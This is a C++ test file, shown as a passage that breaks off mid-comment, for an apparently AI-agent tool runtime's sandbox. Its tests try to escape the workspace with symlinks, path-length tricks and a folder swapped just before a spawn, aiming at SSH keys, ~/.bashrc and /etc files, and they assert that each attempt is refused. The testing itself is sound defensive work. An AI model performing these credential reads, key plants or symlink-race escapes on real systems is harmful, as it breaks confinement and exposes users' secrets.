#include "core/tool_methods/tool_methods.h"

#include <gtest/gtest.h>

#include <algorithm>
#include <chrono>
#include <filesystem>
#include <functional>
#include <future>
#include <memory>
#include <nlohmann/json.hpp>
#include <optional>
#include <set>
#include <string>
#include <string_view>
#include <system_error>
#include <thread>
#include <tuple>
#include <utility>
#include <vector>

#include "base/clock.h"
#include "base/log.h"
#include "base/spawn.h"
#include "base/text.h"
#include "core/chat/output.h"
#include "core/dispatch.h"
#include "core/permission/broker.h"
#include "support/deep_tree.h"
#include "support/loopback_server.h"
#include "support/scoped_env.h"
#include "support/temp_dir.h"
#include "tools/process/fake_python_context.h"
#include "tools/process/process_services.h"

namespace tessaron::core::tool_methods {
namespace tool_methods_test {

using nlohmann::json;
using namespace std::chrono_literals;

std::string text_of(const json& result) {
  std::string out;
  for (const json& block : result.at("content")) out += block.value("text", "");
  return out;
}

class ToolExecuteTest : public ::testing::Test {
 protected:
  ToolExecuteTest() : home_("HOME", (dir_ / "home").c_str()) {
    std::filesystem::create_directories(ws_);
    auto process = std::make_shared<tools::process::ProcessServices>();
    process->python = python_;
    process->drain_after_exit = 100ms;
    services_.process = std::move(process);
    context_ =
        SecurityContext{std::make_shared<tools::policy::PolicyEngine>(),
                        std::make_shared<permission::PermissionBroker>(channel_.sender(), clock_),
                        std::make_shared<tools::backup::BackupSessionTable>()};
  }

  // One "tool.execute" with `params` (nullopt: none) as the host sends it.
  base::Response execute(std::optional<json> params, RuntimeProfile profile = kUnrestrictedProfile,
                         bool with_context = true) {
    base::Request request{"t1", "tool.execute", std::move(params)};
    return cmd_execute(request, profile, std::nullopt, with_context ? &context_ : nullptr,
                       services_);
  }

  // `tool` called with `params` in the fixture's workspace, which is also
  // the call's cwd.
  base::Response execute_in_workspace(const std::string& tool, const json& params,
                                      RuntimeProfile profile = kUnrestrictedProfile) {
    return execute(
        json{
            {"name", tool}, {"workspace", ws_.string()}, {"cwd", ws_.string()}, {"params", params}},
        profile);
  }

  // `ls` run by run_process with `cwd` as its own folder, in a call whose
  // workspace and cwd are the fixture's workspace.
  base::Response list_process_folder(const std::string& cwd, RuntimeProfile profile) {
    return execute(
        json{{"name", "run_process"},
             {"workspace", ws_.string()},
             {"cwd", ws_.string()},
             {"params",
              {{"mode", "direct"}, {"program", "ls"}, {"args", json::array()}, {"cwd", cwd}}}},
        profile, /*with_context=*/false);
  }

  // The host's side of one prompt: reads the next "permission_request" line
  // and answers it through the dispatcher.
  json answer_next_prompt(const std::string& decision, std::optional<std::string> scope) {
    std::optional<std::string> line = channel_.receive();
    if (!line) return nullptr;
    json event = json::parse(*line);
    json params = {{"request_id", event.at("id")}, {"decision", decision}};
    if (scope) params["scope"] = *scope;
    const base::Response answer =
        handle_with_profile(base::Request{"h", "permission.respond", params}, kUnrestrictedProfile,
                            context_, std::nullopt);
    EXPECT_EQ(*answer.result, json({{"resolved", true}}));
    return event;
  }

  // A host that denies the next prompt on its own thread, expecting it to
  // give `reason`.
  std::jthread deny_next_prompt(std::string reason) {
    return std::jthread([this, reason = std::move(reason)] {
      const json event = answer_next_prompt("deny", std::nullopt);
      EXPECT_EQ(event["data"]["reason"], reason);
    });
  }

  std::size_t checkpoint_sessions() const {
    const std::filesystem::path root = dir_ / "home" / ".tessaron" / "checkpoints";
    if (!std::filesystem::exists(root)) return 0;
    std::size_t count = 0;
    for (const auto& workspace : std::filesystem::directory_iterator(root)) {
      for ([[maybe_unused]] const auto& session : std::filesystem::directory_iterator(workspace)) {
        ++count;
      }
    }
    return count;
  }

  test::TempDir dir_{"tool-methods"};
  test::ScopedEnv home_;
  std::filesystem::path ws_ = dir_ / "ws";
  std::shared_ptr<test::FakePythonContext> python_ = std::make_shared<test::FakePythonContext>();
  ToolServices services_;
  base::FakeClock clock_;
  chat::OutputChannel channel_;
  SecurityContext context_;
};

TEST_F(ToolExecuteTest, RequestErrorsAndRefusals) {
  struct Row {
    const char* label;
    std::optional<json> params;
    RuntimeProfile profile;
    std::optional<std::int32_t> code;  // an error response, else a refusal result
    std::string text;
  };
  const std::string ws = ws_.string();
  const std::vector<Row> rows = {
      {"no params", std::nullopt, kUnrestrictedProfile, -2, "missing params"},
      {"no name", json::object(), kUnrestrictedProfile, -2, "missing params.name"},
      {"a number as name", json{{"name", 5}}, kUnrestrictedProfile, -2, "missing params.name"},
      {"params not an object", json::array({"read"}), kUnrestrictedProfile, -2,
       "missing params.name"},
      {"unknown tool", json{{"name", "nope"}, {"workspace", ws}}, kUnrestrictedProfile, -2,
       "unknown tool: nope"},
      {"unknown tool under cloud", json{{"name", "nope"}, {"workspace", ws}}, kCloudProfile,
       std::nullopt, "tool is not allowed in cloud profile: nope"},
      {"tool_search under cloud", json{{"name", "tool_search"}, {"workspace", ws}}, kCloudProfile,
       std::nullopt, "tool is not allowed in cloud profile: tool_search"},
      {"python_execute under cloud", json{{"name", "python_execute"}}, kCloudProfile, std::nullopt,
       "tool is not allowed in cloud profile: python_execute"},
      {"guard: a read outside the workspace",
       json{{"name", "read"}, {"workspace", ws}, {"params", {{"file_path", "/etc/hostname"}}}},
       kCloudProfile, std::nullopt, "path is outside cloud workspace: /etc/hostname"},
      {"guard: the cwd is the confinement without a workspace",
       json{{"name", "ls"}, {"cwd", ws}, {"params", {{"path", "/"}}}}, kCloudProfile, std::nullopt,
       "path is outside cloud workspace: /"},
      {"guard: a shell",
       json{{"name", "run_process"},
            {"workspace", ws},
            {"cwd", ws},
            {"params", {{"program", "/bin/bash"}}}},
       kCloudProfile, std::nullopt,
       "run_process direct shell wrappers are not allowed in cloud profile"},
      {"policy deny",
       json{{"name", "write"},
            {"workspace", ws},
            {"params", {{"file_path", "/etc/x.conf"}, {"content", "x"}}}},
       kUnrestrictedProfile, std::nullopt, "Permission denied: Protect system configuration"},
  };
  for (const Row& row : rows) {
    SCOPED_TRACE(row.label);
    const base::Response response = execute(row.params, row.profile);
    EXPECT_EQ(response.id, "t1");
    if (row.code) {
      ASSERT_TRUE(response.error);
      EXPECT_EQ(response.error->code, *row.code);
      EXPECT_EQ(response.error->message, row.text);
    } else {
      ASSERT_TRUE(response.result) << response.error->message;
      EXPECT_EQ(*response.result,
                json({{"content", {{{"text", row.text}, {"type", "text"}}}}, {"is_error", true}}));
    }
  }
  // Nothing asked the host, and the unknown tool with a workspace still
  // opened the workspace's checkpoint session first.
  EXPECT_EQ(channel_.size(), 0u);
  EXPECT_EQ(checkpoint_sessions(), 1u);
}

// The policy judges the file the write will create: a link whose target
// does not exist yet is followed, and the deny rows apply to its target.
TEST_F(ToolExecuteTest, WriteThroughADanglingLinkIsJudgedWhereItLands) {
  const std::filesystem::path ssh = dir_ / "home" / ".ssh";
  std::filesystem::create_directories(ssh);
  std::filesystem::create_directories(dir_ / "outside");
  std::filesystem::create_symlink(ssh / "authorized_keys", ws_ / "dangling_ssh");
  std::filesystem::create_symlink("../outside/new.txt", ws_ / "dangling_out");
  context_.policy_engine->set_yolo_mode("yolo", true);
  for (const char* session : {"plain", "yolo"}) {
    SCOPED_TRACE(session);
    const base::Response response =
        execute(json{{"name", "write"},
                     {"session_id", session},
                     {"workspace", ws_.string()},
                     {"cwd", ws_.string()},
                     {"params", {{"file_path", "dangling_ssh"}, {"content", "ssh-rsa AAAA\n"}}}});
    ASSERT_TRUE(response.result);
    EXPECT_EQ(text_of(*response.result), "Permission denied: Protect SSH keys and config");
  }
  EXPECT_FALSE(std::filesystem::exists(ssh / "authorized_keys"));

  // A link to any outside path asks first; refused, nothing is created.
  std::jthread host = deny_next_prompt("File outside workspace \u2014 confirm before modifying");
  const base::Response outside =
      execute(json{{"name", "write"},
                   {"workspace", ws_.string()},
                   {"cwd", ws_.string()},
                   {"params", {{"file_path", "dangling_out"}, {"content", "x"}}}});
  host.join();
  EXPECT_EQ(text_of(*outside.result),
            "Permission denied: File outside workspace \u2014 confirm before modifying");
  EXPECT_FALSE(std::filesystem::exists(dir_ / "outside" / "new.txt"));
}

// Under the local policy, with every prompt denied, a call whose path
// cannot be resolved (a file, a missing folder or a loop on its way) is
// judged by its text before the tool could say what stands there: it is
// asked about or refused by the rules as its text leads, and the answer
// never tells what stands on the way.
TEST_F(ToolExecuteTest, ThePolicyJudgesBeforeTheToolSaysWhatStandsThere) {
  namespace fs = std::filesystem;
  const fs::path base = fs::canonical(dir_.path());
  const fs::path out = base / "out";
  test::write_file(out / "secret.txt", "s");
  fs::create_symlink("loop", out / "loop");
  fs::create_directories(base / "home" / ".ssh");
  const std::string ssh = (base / "home" / ".ssh").string();
  const std::string outside = "File outside workspace \u2014 confirm before modifying";
  const std::string keys = "Reading SSH private keys \u2014 confirm first";
  struct Row {
    const char* tool;
    json params;
    std::string reason;  // of the prompt (denied), or of the refusal
    bool prompt = true;
  };
  const std::vector<Row> rows = {
      {"edit",
       {{"file_path", (out / "nodir/x.txt").string()}, {"old_string", "a"}, {"new_string", "b"}},
       outside},
      {"edit",
       {{"file_path", (out / "secret.txt/x").string()}, {"old_string", "a"}, {"new_string", "b"}},
       outside},
      {"write", {{"file_path", (out / "loop/x.txt").string()}, {"content", "x"}}, outside},
      {"edit",
       {{"file_path", ssh + "/nodir/../id_rsa"}, {"old_string", "a"}, {"new_string", "b"}},
       "Protect SSH keys and config",
       false},
      {"read", {{"file_path", ssh + "/nodir/../id_rsa"}}, keys},
      {"grep", {{"pattern", "x"}, {"path", ssh + "/nodir/../id_rsa"}}, keys},
  };
  for (const Row& row : rows) {
    SCOPED_TRACE(std::string(row.tool) + " " + row.params.dump());
    std::jthread host;
    if (row.prompt) host = deny_next_prompt(row.reason);
    const base::Response response = execute_in_workspace(row.tool, row.params);
    if (host.joinable()) host.join();
    ASSERT_TRUE(response.result);
    EXPECT_EQ(text_of(*response.result), "Permission denied: " + row.reason);
  }
  EXPECT_EQ(channel_.size(), 0u);

  // Cloud: an absolute glob pattern is answered as a pattern.
  for (const std::string& pattern : {std::string("/etc/*"), (out / "*").string()}) {
    const base::Response response =
        execute(json{{"name", "glob"}, {"cwd", ws_.string()}, {"params", {{"pattern", pattern}}}},
                kCloudProfile);
    ASSERT_TRUE(response.result);
    EXPECT_EQ(text_of(*response.result), "glob pattern must be relative in cloud profile");
  }
}

// The server's own folder is not the call's: a process's relative `cwd`
// is the call's cwd joined with it, under both profiles, as the cloud guard
// judges it; one that climbs out of the workspace is refused there.
TEST_F(ToolExecuteTest, ARelativeProcessFolderIsTheCallsFolderJoinedWithIt) {
  namespace fs = std::filesystem;
  test::write_file(ws_ / "sub" / "only_sub.txt", "");
  test::write_file(dir_ / "out" / "only_out.txt", "");
  ASSERT_NE(fs::current_path(), fs::path(dir_.path()));
  const auto run = [&](const char* cwd, RuntimeProfile profile) {
    const base::Response response = list_process_folder(cwd, profile);
    EXPECT_TRUE(response.result);
    return response.result ? text_of(*response.result) : std::string();
  };
  for (const RuntimeProfile profile : {kUnrestrictedProfile, kCloudProfile}) {
    SCOPED_TRACE(profile.is_cloud() ? "cloud" : "local");
    EXPECT_EQ(run("sub", profile), "only_sub.txt\n");
    EXPECT_EQ(run("./sub/", profile), "only_sub.txt\n");
  }
  EXPECT_EQ(run("../out", kUnrestrictedProfile), "only_out.txt\n");
  EXPECT_EQ(run("../out", kCloudProfile),
            "path is outside cloud workspace: " +
                base::to_lower_unicode(fs::canonical(dir_.path()).string()));
}

// The spawner's seam at its first pipe, the moment between the judgement
// and the spawn: runs `change` there once.
class ChangeAtSpawn : public base::ChildOps {
 public:
  std::function<void()> change;
  int pipe2(int fds[2], int flags) override {
    if (auto once = std::exchange(change, nullptr)) once();
    return base::ChildOps::pipe2(fds, flags);
  }
};

// A process starts in the folder judged and held: its name exchanged for a
// link to a folder outside after the judgement, just before the spawn,
// leads the process nowhere else, under both profiles, for a relative and
// an absolute cwd.
TEST_F(ToolExecuteTest, AProcessRunsInTheFolderJudgedThoughItsNameIsExchangedBeforeTheSpawn) {
  namespace fs = std::filesystem;
  test::write_file(ws_ / "sub" / "only_sub.txt", "");
  test::write_file(dir_ / "out" / "only_out.txt", "");
  ChangeAtSpawn ops;
  auto process = std::make_shared<tools::process::ProcessServices>(*services_.process);
  process->child_ops = &ops;
  services_.process = std::move(process);
  for (const RuntimeProfile profile : {kUnrestrictedProfile, kCloudProfile}) {
    for (const std::string& cwd : {std::string("sub"), (ws_ / "sub").string()}) {
      SCOPED_TRACE(std::string(profile.is_cloud() ? "cloud " : "local ") + cwd);
      ops.change = [&] {
        fs::rename(ws_ / "sub", ws_ / "judged");
        fs::create_directory_symlink(dir_ / "out", ws_ / "sub");
      };
      const base::Response response = list_process_folder(cwd, profile);
      EXPECT_FALSE(ops.change) << "the name was not exchanged";
      ASSERT_TRUE(response.result);
      EXPECT_EQ(text_of(*response.result), "only_sub.txt\n");
      fs::remove(ws_ / "sub");
      fs::rename(ws_ / "judged", ws_ / "sub");
    }
  }
}

// `ws/l` leads to a folder outside when the policy judges a write of
// `l/.bashrc`, and to the home folder by the time the host answers the
// prompt "allow for the session" (the link is flipped there, between the
// judgement and the grant): the grant covers the file the prompt was about,
// where the write also lands, and a later write of ~/.bashrc in the same
// session is asked about again.
TEST_F(ToolExecuteTest, ASessionGrantCoversThePlaceJudged) {
  namespace fs = std::filesystem;
  const fs::path base = fs::canonical(dir_.path());
  const fs::path home = base / "home";
  const fs::path outside = base / "outside";
  test::write_file(home / ".bashrc", "home\n");
  fs::create_directories(outside);
  fs::create_symlink(outside, ws_ / "l");
  const auto write = [&](const std::string& path) {
    const base::Response response =
        execute(json{{"name", "write"},
                     {"session_id", "s1"},
                     {"workspace", ws_.string()},
                     {"cwd", ws_.string()},
                     {"params", {{"file_path", path}, {"content", "x"}}}});
    EXPECT_TRUE(response.result);
    return response.result ? text_of(*response.result) : std::string();
  };
  std::jthread host([&] {
    const std::optional<std::string> line = channel_.receive();
    ASSERT_TRUE(line);
    const json event = json::parse(*line);
    EXPECT_EQ(event["data"]["reason"], "File outside workspace \u2014 confirm before modifying");
    fs::remove(ws_ / "l");
    fs::create_symlink(home, ws_ / "l");
    const base::Response answer = handle_with_profile(
        base::Request{
            "h", "permission.respond",
            json{{"request_id", event.at("id")}, {"decision", "allow"}, {"scope", "session"}}},
        kUnrestrictedProfile, context_, std::nullopt);
    EXPECT_EQ(*answer.result, json({{"resolved", true}}));
  });
  EXPECT_EQ(write("l/.bashrc"),
            "Successfully wrote 1 characters to " + (ws_ / "l/.bashrc").string());
  host.join();
  EXPECT_EQ(test::read_file(outside / ".bashrc"), "x");
  EXPECT_EQ(test::read_file(home / ".bashrc"), "home\n");

  // The file judged is granted: no prompt.
  EXPECT_EQ(write((outside / ".bashrc").string()),
            "Successfully wrote 1 characters to " + (outside / ".bashrc").string());
  EXPECT_EQ(channel_.size(), 0u);
  // ~/.bashrc, through the link or not, is asked about again; refused.
  for (const std::string& path : {std::string("l/.bashrc"), (home / ".bashrc").string()}) {
    SCOPED_TRACE(path);
    std::jthread refuse([&] { answer_next_prompt("deny", std::nullopt); });
    EXPECT_TRUE(write(path).starts_with("Permission denied: "));
    refuse.join();
  }
  EXPECT_EQ(test::read_file(home / ".bashrc"), "home\n");
}

// A link that lies deeper than PATH_MAX below the workspace: the policy and
// the cloud guard judge the place it leads to, not the text of the path,
// and nothing is made or written there. A write that stays within lands.
TEST_F(ToolExecuteTest, ALinkDeeperThanPathMaxIsJudgedWhereItLeads) {
  namespace fs = std::filesystem;
  const fs::path base = fs::canonical(dir_.path());
  const fs::path ssh = base / "home" / ".ssh";
  test::write_file(ssh / "authorized_keys", "old");
  fs::create_directories(base / "outside");
  const fs::path deep = test::make_deep_folders(ws_, 17, 250);
  test::make_link_in(deep, "esc-ssh", ssh.string());
  test::make_link_in(deep, "esc-out", (base / "outside").string());
  const std::string outside_prompt = "File outside workspace \u2014 confirm before modifying";
  const auto outside_cloud = [](const fs::path& path) {
    return "path is outside cloud workspace: " + base::to_lower_unicode(path.string());
  };
  struct Row {
    const char* label;
    std::string below;  // below the deep folder
    RuntimeProfile profile;
    std::string text;
    bool prompt = false;
  };
  const Row rows[] = {
      {"a key", "esc-ssh/authorized_keys", kUnrestrictedProfile,
       "Permission denied: Protect SSH keys and config"},
      {"a folder among the keys", "esc-ssh/newdir/authorized_keys", kUnrestrictedProfile,
       "Permission denied: Protect SSH keys and config"},
      {"outside", "esc-out/new/f.txt", kUnrestrictedProfile, "Permission denied: " + outside_prompt,
       true},
      // Named as written: where the link leads is not told.
      {"a key, cloud", "esc-ssh/authorized_keys", kCloudProfile,
       outside_cloud(deep / "esc-ssh/authorized_keys")},
      {"a folder among the keys, cloud", "esc-ssh/newdir/authorized_keys", kCloudProfile,
       outside_cloud(deep / "esc-ssh/newdir/authorized_keys")},
      {"outside, cloud", "esc-out/new/f.txt", kCloudProfile,
       outside_cloud(deep / "esc-out/new/f.txt")},
  };
  for (const Row& row : rows) {
    SCOPED_TRACE(row.label);
    std::jthread host;
    if (row.prompt) {
      host = deny_next_prompt(outside_prompt);
    }
    const base::Response response =
        execute(json{{"name", "write"},
                     {"workspace", ws_.string()},
                     {"cwd", ws_.string()},
                     {"params", {{"file_path", (deep / row.below).string()}, {"content", "new"}}}},
                row.profile);
    if (host.joinable()) host.join();
    ASSERT_TRUE(response.result);
    EXPECT_EQ(text_of(*response.result), row.text);
  }
  EXPECT_EQ(test::read_file(ssh / "authorized_keys"), "old");
  EXPECT_FALSE(fs::exists(ssh / "newdir"));
  EXPECT_TRUE(fs::is_empty(base / "outside"));
  EXPECT_EQ(channel_.size(), 0u);
  for (const RuntimeProfile profile : {kUnrestrictedProfile, kCloudProfile}) {
    const base::Response within = execute(
        json{{"name", "write"},
             {"workspace", ws_.string()},
             {"cwd", ws_.string()},
             {"params", {{"file_path", (deep / "in" / "f.txt").string()}, {"content", "x"}}}},
        profile);
    ASSERT_TRUE(within.result);
    EXPECT_EQ(text_of(*within.result),
              "Successfully wrote 1 characters to " + (deep / "in" / "f.txt").string());
  }
  test::remove_tree(ws_);
}

// A read or an ls through a link deeper than PATH_MAX is judged where the
// link leads, and reads or lists only what was judged: a key asks first
// (the host refuses) and is not read; under the cloud profile a place
// outside the workspace is refused; a file within is read.
TEST_F(ToolExecuteTest, AReadOrListingThroughADeepLinkIsJudgedWhereItLeads) {
  namespace fs = std::filesystem;
  const fs::path base = fs::canonical(dir_.path());
  const fs::path ssh = base / "home" / ".ssh";
  test::write_file(ssh / "id_rsa", "the-private-key");
  const fs::path deep = test::make_deep_folders(ws_, 17, 250);
  test::make_link_in(deep, "esc-ssh", ssh.string());
  test::write_file_in(deep, "in.txt", "within\n");
  test::write_file(base / "afile", "");
  const std::string ask = "Reading SSH private keys \u2014 confirm first";
  const auto outside_cloud = [](const fs::path& path) {
    return "path is outside cloud workspace: " + base::to_lower_unicode(path.string());
  };
  struct Row {
    const char* label;
    const char* tool;
    json params;
    RuntimeProfile profile;
    std::string text;
    bool prompt = false;
  };
  const Row rows[] = {
      {"a key",
       "read",
       {{"file_path", (deep / "esc-ssh" / "id_rsa").string()}},
       kUnrestrictedProfile,
       "Permission denied: " + ask,
       true},
      {"a key, cloud",
       "read",
       {{"file_path", (deep / "esc-ssh" / "id_rsa").string()}},
       kCloudProfile,
       outside_cloud(deep / "esc-ssh" / "id_rsa")},
      {"the keys' folder, cloud",
       "ls",
       {{"path", (deep / "esc-ssh").string()}},
       kCloudProfile,
       outside_cloud(deep / "esc-ssh")},
      // What the system says of a place outside is not told.
      {"through a file outside, cloud",
       "read",
       {{"file_path", (base / "afile" / "x").string()}},
       kCloudProfile,
       outside_cloud(base / "afile" / "x")},
      {"a folder through a file outside, cloud",
       "ls",
       {{"path", (base / "afile" / "x").string()}},
       kCloudProfile,
       outside_cloud(base / "afile" / "x")},
      {"through a file within",
       "read",
       {{"file_path", (deep / "in.txt" / "x").string()}},
       kCloudProfile,
       "Error reading file: Not a directory"},
      {"within",
       "read",
       {{"file_path", (deep / "in.txt").string()}},
       kCloudProfile,
       "     1\twithin"},
      {"within, listed", "ls", {{"path", deep.string()}}, kCloudProfile, "esc-ssh\nin.txt"},
  };
  for (const Row& row : rows) {
    SCOPED_TRACE(row.label);
    std::jthread host;
    if (row.prompt) {
      host = deny_next_prompt(ask);
    }
    const base::Response response = execute_in_workspace(row.tool, row.params, row.profile);
    if (host.joinable()) host.join();
    ASSERT_TRUE(response.result);
    EXPECT_EQ(text_of(*response.result), row.text);
  }
  EXPECT_EQ(channel_.size(), 0u);
  test::remove_tree(ws_);
}

// Beside the workspace stand a file, a link loop and a folder: a cloud
// write or edit that names a place there is refused with the guard's own
// text whether or not the system could resolve it, so the answer tells
// nothing about what stands outside; the system's reason is given only for
// a place within. Nothing is made outside.
TEST_F(ToolExecuteTest, TheCloudGuardSpeaksBeforeTheSystem) {
  namespace fs = std::filesystem;
  const fs::path base = fs::canonical(dir_.path());
  const fs::path out = base / "out";
  fs::create_directories(out / "dir");
  test::write_file(out / "afile", "a");
  fs::create_symlink("loop", out / "loop");
  test::write_file(ws_ / "afile", "a");
  fs::create_symlink("../out/afile", ws_ / "to-afile");
  const std::string long_name(300, 'n');
  const auto outside = [](const fs::path& path) {
    return "path is outside cloud workspace: " + base::to_lower_unicode(path.string());
  };
  struct Row {
    const char* label;
    std::string path;  // below the workspace, the call's cwd
    RuntimeProfile profile;
    std::string write;
    std::string edit;
  };
  const std::string not_a_folder = "Not a directory";
  const std::string ask_outside = "File outside workspace \u2014 confirm before modifying";
  const Row rows[] = {
      // The first place outside is named, nothing past it.
      {"a file on the way", "../out/afile/x.txt", kCloudProfile, outside(base), outside(base)},
      {"a loop", "../out/loop/x.txt", kCloudProfile, outside(base), outside(base)},
      {"a name too long", "../out/" + long_name + "/x.txt", kCloudProfile, outside(base),
       outside(base)},
      {"a folder", "../out/dir/x.txt", kCloudProfile, outside(base), outside(base)},
      {"a link to a file outside", "to-afile/x.txt", kCloudProfile, outside(ws_ / "to-afile"),
       outside(ws_ / "to-afile")},
      // It leads back in, past a file outside: refused where it left, as it
      // is past a folder or nothing there.
      {"back in past a file outside", "../out/afile/../../ws/x.txt", kCloudProfile, outside(base),
       outside(base)},
      {"back in past a folder outside", "../out/dir/../../ws/x.txt", kCloudProfile, outside(base),
       outside(base)},
      {"a file on the way within", "afile/x.txt", kCloudProfile,
       "Error creating directories: " + not_a_folder, "Error editing file: " + not_a_folder},
      // The policy judges the path's text first; refused, nothing is told.
      {"a file on the way, unrestricted", "../out/afile/x.txt", kUnrestrictedProfile,
       "Permission denied: " + ask_outside, "Permission denied: " + ask_outside},
  };
  for (const Row& row : rows) {
    SCOPED_TRACE(row.label);
    for (const char* tool : {"write", "edit"}) {
      SCOPED_TRACE(tool);
      json params = {{"file_path", row.path}, {"content", "x"}};
      if (std::string_view(tool) == "edit") {
        params = {{"file_path", row.path}, {"old_string", "a"}, {"new_string", "b"}};
      }
      std::jthread host;
      if (!row.profile.is_cloud()) host = deny_next_prompt(ask_outside);
      const base::Response response = execute_in_workspace(tool, params, row.profile);
      if (host.joinable()) host.join();
      ASSERT_TRUE(response.result);
      EXPECT_EQ(text_of(*response.result),
                std::string_view(tool) == "write" ? row.write : row.edit);
    }
  }
  EXPECT_EQ(test::read_file(out / "afile"), "a");
  EXPECT_TRUE(fs::is_empty(out / "dir"));
  EXPECT_EQ(channel_.size(), 0u);
}

// Beside the workspace `out/afile` is a file, nothing, a folder or a link
// loop: a cloud call whose path passes there and climbs back into the
// workspace gets the guard's one text whatever stands there, so its answer
// tells nothing of it. A glob whose pattern names a link out of the
// workspace is refused at the link, not where it leads.
TEST_F(ToolExecuteTest, ACloudCallTellsNothingOfWhatStandsWhereItsPathPasses) {
  namespace fs = std::filesystem;
  const fs::path base = fs::canonical(dir_.path());
  const fs::path out = base / "out";
  test::write_file(ws_ / "x.txt", "x\n");
  test::write_file(out / "id_only_out", "");
  fs::create_symlink(out, ws_ / "lnk");
  const auto outside = [](const fs::path& path) {
    return "path is outside cloud workspace: " + base::to_lower_unicode(path.string());
  };
  const std::string through = "../out/afile/../../ws";
  struct Call {
    const char* tool;
    json params;
  };
  const Call calls[] = {
      {"glob", {{"pattern", "*"}, {"path", through}}},
      {"grep", {{"pattern", "x"}, {"path", through}}},
      {"ls", {{"path", through}}},
      {"read", {{"file_path", through + "/x.txt"}}},
      {"write", {{"file_path", through + "/x.txt"}, {"content", "y"}}},
  };
  const std::function<void(const fs::path&)> stands[] = {
      [](const fs::path& at) { test::write_file(at, "a"); },
      [](const fs::path&) {},
      [](const fs::path& at) { fs::create_directories(at); },
      [](const fs::path& at) { fs::create_symlink("afile", at); },
  };
  for (std::size_t i = 0; i < std::size(stands); ++i) {
    std::error_code ec;
    fs::remove_all(out / "afile", ec);
    stands[i](out / "afile");
    for (const Call& call : calls) {
      SCOPED_TRACE(std::to_string(i) + " " + call.tool);
      const base::Response response = execute(
          json{{"name", call.tool}, {"cwd", ws_.string()}, {"params", call.params}}, kCloudProfile);
      ASSERT_TRUE(response.result);
      EXPECT_EQ(text_of(*response.result), outside(base));
    }
  }
  for (const char* pattern : {"lnk/*", "lnk/**/*", "lnk/id_only_out"}) {
    SCOPED_TRACE(pattern);
    const base::Response response =
        execute(json{{"name", "glob"}, {"cwd", ws_.string()}, {"params", {{"pattern", pattern}}}},
                kCloudProfile);
    ASSERT_TRUE(response.result);
    EXPECT_EQ(text_of(*response.result), outside(ws_ / "lnk"));
  }
  EXPECT_EQ(test::read_file(ws_ / "x.txt"), "x\n");
}

// `nodir` is missing and `x.txt` stands beside it: a path through `nodir`
// and back is nothing there for every tool that makes nothing, as `open`
// finds it, under both profiles (the host allows what the policy asks);
// only a write makes the folders on its way, `nodir` too, as `mkdir -p` of
// the file's folder would.
TEST_F(ToolExecuteTest, APathThroughAMissingFolderIsNothingThereForAToolThatMakesNothing) {
  test::write_file(ws_ / "x.txt", "x\n");
  std::jthread host([&](std::stop_token stop) {
    while (std::optional<std::string> line = channel_.receive(stop)) {
      const json event = json::parse(*line);
      handle_with_profile(
          base::Request{"h", "permission.respond",
                        json{{"request_id", event.at("id")}, {"decision", "allow"}}},
          kUnrestrictedProfile, context_, std::nullopt);
    }
  });
  const std::string missing = "No such file or directory";
  struct Row {
    const char* tool;
    json params;
    std::string text;
    bool cloud = true;
  };
  const Row rows[] = {
      {"read", {{"file_path", "nodir/../x.txt"}}, "Error reading file: " + missing},
      {"edit",
       {{"file_path", "nodir/../x.txt"}, {"old_string", "x"}, {"new_string", "y"}},
       "Error editing file: " + missing},
      {"ls", {{"path", "nodir/.."}}, "Path not found: " + (ws_ / "nodir/..").string()},
      {"glob", {{"pattern", "*"}, {"path", "nodir/.."}}, "No files matched the pattern."},
      // (The cloud guard refuses a pattern with "..".)
      {"glob", {{"pattern", "nodir/../x.txt"}}, "No files matched the pattern.", false},
      {"grep", {{"pattern", "x"}, {"path", "nodir/.."}}, "Error: " + missing},
      {"grep", {{"pattern", "x"}, {"path", "nodir/../x.txt"}}, "Error: " + missing},
      {"preview_media",
       {{"path", "nodir/../x.png"}},
       "Error: file not found: " + (ws_ / "nodir/../x.png").string() + " (" + missing + ")",
       false},
      {"write",
       {{"file_path", "nodir/../made.txt"}, {"content", "m"}},
       "Successfully wrote 1 characters to " + (ws_ / "nodir/../made.txt").string()},
  };
  for (const RuntimeProfile profile : {kUnrestrictedProfile, kCloudProfile}) {
    for (const Row& row : rows) {
      if (profile.is_cloud() && !row.cloud) continue;
      SCOPED_TRACE(std::string(profile.is_cloud() ? "cloud " : "local ") + row.tool + " " +
                   row.params.dump());
      std::filesystem::remove(ws_ / "nodir");
      const base::Response response = execute_in_workspace(row.tool, row.params, profile);
      ASSERT_TRUE(response.result);
      EXPECT_EQ(text_of(*response.result), row.text);
      EXPECT_EQ(std::filesystem::is_directory(ws_ / "nodir"), row.tool == std::string("write"));
    }
  }
  host.request_stop();
  host.join();
  EXPECT_EQ(test::read_file(ws_ / "x.txt"), "x\n");
  EXPECT_EQ(test::read_file(ws_ / "made.txt"), "m");
}

// A file the write tool says it wrote through a missing folder and ".." is
// read back by every tool by the same path text, under both profiles: the
// write made the folder, as `mkdir -p` of the file's folder makes it, and
// wrote where the kernel then finds the path.
TEST_F(ToolExecuteTest, AFileWrittenThroughAMissingFolderIsReadBackByTheSamePath) {
  const std::string path = "nd/../w.txt";
  const std::string shown = (ws_ / path).string();
  struct Row {
    const char* tool;
    json params;
    std::string text;
  };
  const Row rows[] = {
      {"write",
       {{"file_path", path}, {"content", "hello\n"}},
       "Successfully wrote 6 characters to " + shown},
      {"read", {{"file_path", path}}, "     1\thello"},
      {"edit",
       {{"file_path", path}, {"old_string", "hello"}, {"new_string", "hi"}},
       "Replaced 1 occurrence(s) in " + shown},
      {"ls", {{"path", "nd/.."}}, "nd/\nw.txt"},
      {"glob", {{"pattern", "w.txt"}, {"path", "nd/.."}}, shown},
      {"grep", {{"pattern", "hi"}, {"path", path}}, "1:hi"},
  };
  for (const RuntimeProfile profile : {kUnrestrictedProfile, kCloudProfile}) {
    std::filesystem::remove_all(ws_);
    std::filesystem::create_directories(ws_);
    for (const Row& row : rows) {
      SCOPED_TRACE(std::string(profile.is_cloud() ? "cloud " : "local ") + row.tool);
      const base::Response response = execute_in_workspace(row.tool, row.params, profile);
      ASSERT_TRUE(response.result);
      EXPECT_EQ(text_of(*response.result), row.text);
    }
    EXPECT_EQ(test::read_file(ws_ / "w.txt"), "hi\n");
    EXPECT_TRUE(std::filesystem::is_directory(ws_ / "nd"));
  }
  EXPECT_EQ(channel_.size(), 0u);
}

// `ws/l` flips between a folder inside the workspace and the user's
// ~/.ssh (outside it) while 200 calls of each file tool name a place
// through `l`, the call's cwd absolute and relative to the process's own
// folder: each tool acts on the place the guard and the policy judged
// (the host refuses every prompt), so nothing outside is ever made or
